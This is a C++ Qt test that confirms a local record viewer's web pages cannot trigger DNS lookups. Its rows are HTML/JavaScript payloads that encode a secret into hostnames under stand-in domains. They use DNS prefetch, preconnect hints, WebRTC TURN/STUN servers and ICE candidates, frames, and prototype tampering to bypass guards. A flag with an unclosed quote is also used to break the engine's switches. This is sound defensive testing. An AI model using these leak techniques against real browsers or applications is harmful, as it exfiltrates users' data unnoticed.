// No disc page gets a host name looked up, whatever it does: the program runs in a network of its
// own whose only name server is this test, and every page of the table tries another way to have
// the engine ask for a name (prefetched links, WebRTC's server names reached past any script in the
// page, from the page itself, its frames and a sandboxed frame), under switches of the user's own
// that leave a quote open. A name asked for carries text out of the computer even when no request
// is ever made.

#include <string>

#include <QApplication>
#include <QHostInfo>
#include <QNetworkDatagram>
#include <QTcpServer>
#include <QTcpSocket>
#include <QUdpSocket>
#include <QWebEnginePage>
#include <QWebEngineView>
#include <QtTest>

#include "kit/local_web_view.h"
#include "tests/support/private_network.h"
#include "tests/support/temp_folder.h"

using namespace orvane::app;
using orvane::fixtures::TempFolder;

namespace {

// Web engine start and page loads under the sanitizers on a busy machine.
constexpr int engineTimeout = 60000;

// The name server of the private network: it notes every name asked for, over UDP or TCP, and
// answers that none exists.
class NameServer {
 public:
  bool listen() {
    QObject::connect(&udp_, &QUdpSocket::readyRead, [this] { read(); });
    QObject::connect(&tcp_, &QTcpServer::newConnection, [this] {
      while (QTcpSocket* socket = tcp_.nextPendingConnection()) {
        socket->close();
        ++connections;
      }
    });
    return udp_.bind(QHostAddress::LocalHost, 53) && tcp_.listen(QHostAddress::LocalHost, 53);
  }
  // Takes in every question that has arrived.
  void read() {
    while (udp_.hasPendingDatagrams()) {
      const QNetworkDatagram question = udp_.receiveDatagram();
      QByteArray answer = question.data();
      if (answer.size() < 12) continue;
      names << nameIn(answer);
      answer[2] = static_cast<char>(answer[2] | 0x80);  // a response
      answer[3] = static_cast<char>(0x83);              // recursion available, no such name
      udp_.writeDatagram(question.makeReply(answer));
    }
  }

  QStringList names;
  int connections = 0;

 private:
  static QString nameIn(const QByteArray& message) {
    QStringList labels;
    for (qsizetype at = 12; at < message.size() && message[at] != 0;) {
      const int length = static_cast<unsigned char>(message[at]);
      labels << QString::fromLatin1(message.mid(at + 1, length));
      at += length + 1;
    }
    return labels.join('.');
  }

  QUdpSocket udp_;
  QTcpServer tcp_;
};

// What every page of the table starts with: `note` gathers what the page did and writes it into
// the marker once `expected` things are done; `capture` gives a peer connection constructor, from
// wherever the page got it, TURN and STUN servers whose names carry the text, and reports when it
// has gathered its candidates (its servers' names have been looked up by then, if at all).
const char* prelude = R"(<!doctype html><html><head>HEAD<script>
  const results = [];
  const note = (what) => {
    results.push(what);
    if (results.length === EXPECTED) document.getElementById('marker').textContent = results.sort().join(' ');
  };
  const secret = '7365637265742d74657874';
  const name = (label) => label + '-' + secret + '.exfil.test';
  window.capture = (Peer, where) => {
    if (typeof Peer !== 'function') return note(where + ':absent');
    const peer = new Peer({iceServers: [
      {urls: ['turn:' + where + '-' + secret + '.rtc-dns.test?transport=tcp', 'turn:' + where + '-udp.rtc-dns.test'],
       username: 'user', credential: secret},
      {urls: 'stun:' + where + '-' + secret + '.stun-dns.test'}]});
    peer.onicegatheringstatechange = () => {
      if (peer.iceGatheringState === 'complete') note(where + ':gathered');
    };
    peer.createDataChannel(secret);
    peer.createOffer().then((offer) => peer.setLocalDescription(offer));
  };
  const frame = () => document.body.appendChild(document.createElement('iframe'));
  const links = (label) => {
    for (const scheme of ['http', 'https']) document.createElement('a').href = scheme + '://' + name(label) + '/';
    note(label + ':links');
  };
</script></head><body><p id=marker></p>)";

}  // namespace

class WebHostNamesTest : public QObject {
  Q_OBJECT

 public:
  explicit WebHostNamesTest(std::string problem) : problem_(std::move(problem)) {}

 private slots:
  void initTestCase();
  void pagesGetNoNameLookedUp_data();
  void pagesGetNoNameLookedUp();

 private:
  std::string problem_;
  NameServer server_;
};

void WebHostNamesTest::initTestCase() {
  if (!problem_.empty())
    QSKIP(qPrintable("no private network here to listen to lookups in: " + QString::fromStdString(problem_)));
  QVERIFY(server_.listen());
  // The name server hears the lookups of this process: the test's own is the proof.
  QHostInfo::lookupHost("control.orvane.test", [](const QHostInfo&) {});
  QTRY_VERIFY_WITH_TIMEOUT(server_.names.contains("control.orvane.test"), engineTimeout);
  server_.names.clear();
}

void WebHostNamesTest::pagesGetNoNameLookedUp_data() {
  QTest::addColumn<QString>("head");
  QTest::addColumn<QString>("body");
  QTest::addColumn<QString>("done");  // the marker once the page has done all it tries

  const QString prefetchOn = R"(<meta http-equiv="x-dns-prefetch-control" content="on">)";
  QTest::newRow("prefetch switched on in the markup")
      << prefetchOn
      << "<a href='http://static-7365637265742d74657874.exfil.test/'>link</a><script>links('markup')</script>"
      << "markup:links";
  QTest::newRow("prefetch switched on by a script") << QString() << R"(<script>
      const meta = document.createElement('meta');
      meta.httpEquiv = 'x-dns-prefetch-control';
      meta.content = 'on';
      document.head.appendChild(meta);
      links('script');
    </script>)"
                                                    << "script:links";
  QTest::newRow("prefetch and connection hints")
      << R"(<link rel=dns-prefetch href="//hint-7365637265742d74657874.exfil.test">
            <link rel=preconnect href="http://connect-7365637265742d74657874.exfil.test">)"
      << "<script>note('hints')</script>"
      << "hints";
  // Ways a page reaches a peer connection in a frame before any script of ours could run there.
  QTest::newRow("document.write of a frame and a script") << QString() << R"(<script>
      document.write('<iframe></iframe><script>capture(frames[0].RTCPeerConnection, "written")<\/script>');
    </script>)"
                                                          << "written:gathered";
  QTest::newRow("a fragment holding a frame and a script") << QString() << R"(<script>
      const fragment = document.createDocumentFragment();
      const script = document.createElement('script');
      script.textContent = 'capture(frames[0].RTCPeerConnection, "fragment")';
      fragment.append(document.createElement('iframe'), script);
      document.body.append(fragment);
    </script>)"
                                                           << "fragment:gathered";
  QTest::newRow("the load event of an empty frame") << QString() << R"(<script>
      const empty = document.createElement('iframe');
      empty.onload = () => capture(empty.contentWindow.RTCPeerConnection, 'loaded');
      document.body.appendChild(empty);
    </script>)"
                                                    << "loaded:gathered";
  QTest::newRow("WeakSet.prototype.has replaced first") << QString() << R"(<script>
      WeakSet.prototype.has = () => true;
      frame();
      capture(frames[0].RTCPeerConnection, 'weakset');
    </script>)"
                                                        << "weakset:gathered";
  QTest::newRow("Function.prototype.call replaced first") << QString() << R"(<script>
      Function.prototype.call = function () { return 0; };
      frame();
      capture(frames[0].RTCPeerConnection, 'call');
    </script>)"
                                                          << "call:gathered";
  QTest::newRow("the page's own peer connection")
      << QString() << "<script>capture(window.RTCPeerConnection, 'own')</script>"
      << "own:gathered";
  // A candidate of the other side given as a host name, which the engine would look up.
  QTest::newRow("a remote candidate with a host name") << QString() << R"(<script>
      const local = new RTCPeerConnection();
      const remote = new RTCPeerConnection();
      local.createDataChannel('data');
      local.createOffer()
          .then((offer) => local.setLocalDescription(offer))
          .then(() => remote.setRemoteDescription(local.localDescription))
          .then(() => remote.createAnswer())
          .then((answer) => remote.setLocalDescription(answer))
          .then(() => local.setRemoteDescription(remote.localDescription))
          .then(() => local.addIceCandidate({sdpMid: local.localDescription.sdp.match(/a=mid:(\S+)/)[1],
              candidate: 'candidate:1 1 udp 2122260223 remote-' + secret + '.exfil.test 9 typ host'}))
          .then(() => note('remote:added'), (e) => note('remote:' + e.name));
    </script>)"
                                                       << "remote:added";
  // A sandboxed frame has an origin of its own: whatever guards the page must hold in it as well.
  QTest::newRow("a sandboxed frame") << QString() << R"(<script>
      onmessage = (event) => note(event.data);
      const sandboxed = document.createElement('iframe');
      sandboxed.sandbox = 'allow-scripts';
      sandboxed.srcdoc = `<meta http-equiv="x-dns-prefetch-control" content="on"><script>
          const secret = '${secret}';
          for (const scheme of ['http', 'https'])
            document.createElement('a').href = scheme + '://sandboxed-' + secret + '.exfil.test/';
          parent.postMessage('sandboxed:links', '*');
          const peer = new RTCPeerConnection({iceServers: [
            {urls: 'turn:sandboxed-' + secret + '.rtc-dns.test?transport=tcp', username: 'user', credential: secret}]});
          peer.onicegatheringstatechange = () => {
            if (peer.iceGatheringState === 'complete') parent.postMessage('sandboxed:gathered', '*');
          };
          peer.createDataChannel(secret);
          peer.createOffer().then((offer) => peer.setLocalDescription(offer));
        <\/script>`;
      document.body.appendChild(sandboxed);
    </script>)"
                                     << "sandboxed:gathered sandboxed:links";
}

void WebHostNamesTest::pagesGetNoNameLookedUp() {
  QFETCH(QString, head);
  QFETCH(QString, body);
  QFETCH(QString, done);
  server_.names.clear();
  server_.connections = 0;
  TempFolder folder;
  const QString page =
      QString(prelude).replace("HEAD", head).replace("EXPECTED", QString::number(done.count(' ') + 1)) +
      body + "</body></html>";
  const auto file = folder.writeFile("records/Imaging/CT 2024/VIEWER/index.html", page.toStdString());

  WebView view;
  QSignalSpy finished(&view, &WebView::loadFinished);
  view.setRecordsFolder(QString::fromStdString((folder.path() / "records").string()));
  view.setFileUrl(QUrl::fromLocalFile(QString::fromStdString(file.string())));
  view.resize(480, 320);
  view.show();
  QVERIFY(finished.wait(engineTimeout));
  QVERIFY(finished.last().at(0).toBool());
  const auto marker = [&view] {
    auto text = std::make_shared<QString>();
    auto answered = std::make_shared<bool>(false);
    view.engineView()->page()->runJavaScript("document.getElementById('marker').textContent",
                                             [text, answered](const QVariant& value) {
                                               *text = value.toString();
                                               *answered = true;
                                             });
    if (!QTest::qWaitFor([&] { return *answered; }, engineTimeout)) qWarning("the page did not answer");
    return *text;
  };
  QTRY_COMPARE_WITH_TIMEOUT(marker(), done, engineTimeout);
  // A lookup follows what causes it at once (a peer connection has looked its servers up before it
  // reports its candidates gathered); without the engine's rule every row that leaks had its names
  // asked for within this wait. Nothing marks that no lookup is coming, so the wait leaves room.
  QTest::qWait(1500);
  server_.read();
  QVERIFY2(server_.names.isEmpty(), qPrintable("names asked for: " + server_.names.join(' ')));
  QCOMPARE(server_.connections, 0);
}

// The private network is made before anything starts a thread.
int main(int argc, char** argv) {
  std::string problem = orvane::fixtures::enterPrivateNetwork();
  // Switches of the user's own that leave a quote open, which would swallow the engine's rules
  // that follow them: every page is shown under them.
  qputenv("QTWEBENGINE_CHROMIUM_FLAGS", "--user-agent=\"left open");
  QApplication app(argc, argv);
  app.setAttribute(Qt::AA_Use96Dpi, true);
  WebHostNamesTest test(std::move(problem));
  QTEST_SET_MAIN_SOURCE_PATH
  return QTest::qExec(&test, argc, argv);
}

#include "web_host_names_test.moc"
